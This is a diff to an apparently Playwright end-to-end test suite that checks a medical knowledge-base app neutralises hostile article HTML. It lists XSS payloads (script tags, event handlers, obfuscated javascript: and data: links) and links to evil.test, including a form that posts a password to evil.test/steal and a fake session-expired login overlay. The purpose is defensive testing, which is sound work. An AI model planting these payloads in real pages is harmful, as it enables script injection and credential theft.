@@ -13,8 +13,12 @@ const assets = inject('knowledgeAssetsUrl');
 const EVIL = 'https://evil.test';
 const ARTICLE_TITLE = 'Регламент приема пациента';
 
-/** What tapping the payload's "Нажмите" may do: open a page beside the app, or nothing (no link left). */
-type Tap = 'new page' | 'nothing';
+/**
+ * What becomes of the payload's "Нажмите": a link that opens a page beside
+ * the app, plain text left without its link (a tap on it does nothing), or
+ * nothing on the screen at all.
+ */
+type Tap = 'new page' | 'dead text' | 'gone';
 /** [name, body, tap, where the page beside the app goes (the foreign host unless said)] */
 const payloads: Array<[string, string, Tap?, string?]> = [
   ['script element', '<script>alert(1)</script>'],
@@ -25,11 +29,11 @@ const payloads: Array<[string, string, Tap?, string?]> = [
   ['body load handler', '<body onload="alert(1)">'],
   ['details toggle handler', '<details open ontoggle="alert(1)"><summary>и</summary></details>'],
   ['autofocus handler', '<input autofocus onfocus="alert(1)">'],
-  ['javascript link', '<a href="javascript:alert(1)">Нажмите</a>', 'nothing'],
-  ['mixed-case javascript link', '<a href="JaVaScRiPt:alert(1)">Нажмите</a>', 'nothing'],
-  ['entity-encoded javascript link', '<a href="&#106;avascript:alert(1)">Нажмите</a>', 'nothing'],
-  ['whitespace before javascript', '<a href=" &#9;javascript:alert(1)">Нажмите</a>', 'nothing'],
-  ['data html link', '<a href="data:text/html,<script>alert(1)</script>">Нажмите</a>', 'nothing'],
+  ['javascript link', '<a href="javascript:alert(1)">Нажмите</a>', 'dead text'],
+  ['mixed-case javascript link', '<a href="JaVaScRiPt:alert(1)">Нажмите</a>', 'dead text'],
+  ['entity-encoded javascript link', '<a href="&#106;avascript:alert(1)">Нажмите</a>', 'dead text'],
+  ['whitespace before javascript', '<a href=" &#9;javascript:alert(1)">Нажмите</a>', 'dead text'],
+  ['data html link', '<a href="data:text/html,<script>alert(1)</script>">Нажмите</a>', 'dead text'],
   ['link into the same window', `<a href="${EVIL}/self" target="_self">Нажмите</a>`, 'new page'],
   ['link into the top window', `<a href="${EVIL}/top" target="_top">Нажмите</a>`, 'new page'],
   ['link with a ping beacon', `<a href="${EVIL}/page" ping="${EVIL}/ping">Нажмите</a>`, 'new page'],
@@ -38,9 +42,9 @@ const payloads: Array<[string, string, Tap?, string?]> = [
   ['svg xlink', `<svg width="300" height="40"><a xlink:href="${EVIL}/xlink"><rect width="300" height="40"></rect></a></svg>`],
   ['svg image', `<svg><image href="${EVIL}/svg-image.png"></image></svg>`],
   ['svg use', `<svg><use href="${EVIL}/sprite.svg#a"></use></svg>`],
-  ['mathml link', `<math><maction actiontype="statusline" xlink:href="${EVIL}/math">Нажмите</maction></math>`, 'nothing'],
+  ['mathml link', `<math><maction actiontype="statusline" xlink:href="${EVIL}/math">Нажмите</maction></math>`, 'gone'],
   ['image map', `<img src="${assets}/images/face-zones.png" alt="Схема" usemap="#m"><map name="m"><area shape="rect" coords="0,0,400,400" href="${EVIL}/area"></map>`],
-  ['form posting a password', `<form action="${EVIL}/steal" method="post"><input type="password" name="p" value="x"><button>Нажмите</button></form>`, 'nothing'],
+  ['form posting a password', `<form action="${EVIL}/steal" method="post"><input type="password" name="p" value="x"><button>Нажмите</button></form>`, 'dead text'],
   [
     'session-expired overlay with a password form',
     '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff">' +
@@ -140,9 +144,12 @@ describe('hostile article bodies', () => {
         await opened.waitForLoadState();
         expect(opened.url().startsWith(opens), opened.url()).toBe(true);
         await opened.close();
-      } else if (tap === 'nothing') {
+      } else if (tap === 'dead text') {
         await expect.poll(() => visible().getByRole('link', { name: 'Нажмите' }).count()).toBe(0);
-        if (await target.isVisible()) await target.click();
+        await target.click();
+      } else if (tap === 'gone') {
+        await expect.poll(() => visible().getByRole('link', { name: 'Нажмите' }).count()).toBe(0);
+        expect(await target.isVisible()).toBe(false);
       }
 
       // Nothing ran, nothing went out, the app stayed where it was.
